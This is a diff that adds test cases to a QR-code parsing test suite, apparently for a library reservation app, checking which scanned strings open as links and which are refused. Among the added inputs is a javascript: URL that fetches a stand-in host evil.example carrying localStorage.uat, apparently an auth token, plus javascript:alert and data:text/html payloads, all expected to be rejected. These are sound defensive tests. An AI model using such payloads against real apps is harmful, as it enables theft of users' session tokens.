@@ -43,6 +43,11 @@ describe('what a QR code leads to', () => {
     ['a short link opens with sign-in and no type', 'https://s.lunlib.example/mservices/surl?type=10&p=K1', { kind: 'openLink', link: 'https://s.lunlib.example/mservices/surl?type=10&p=K1', type: '', signInRequired: true }],
     ['a short link without p is refused', 'https://s.lunlib.example/mservices/surl?x=1', { kind: 'invalidShortLink' }],
     ['a short link with an empty p is refused', 'https://s.lunlib.example/mservices/surl?p=', { kind: 'invalidShortLink' }],
+    ['a script that holds a web address is not supported', 'javascript://x/%0Afetch(`//evil.example/${localStorage.uat}`)//https://ab', { kind: 'unsupportedQr' }],
+    ['a script that holds a reservation-system address is not supported', 'javascript:alert(1)//https://yuyue.lunlib.example/scanSeat?type=10', { kind: 'unsupportedQr' }],
+    ['a data page that holds a web address is not supported', 'data:text/html,<a href="https://example.org/a">', { kind: 'unsupportedQr' }],
+    ['text around a web address is not supported: only a whole address opens', '请访问 https://example.org/page', { kind: 'unsupportedQr' }],
+    ['a web address with a line break after it opens', 'https://example.org/a\n', { kind: 'openLink', link: 'https://example.org/a\n', type: '', signInRequired: false }],
   ])('%s', (_name, text, expected) => {
     expect(qr(text)).toEqual(expected);
   });
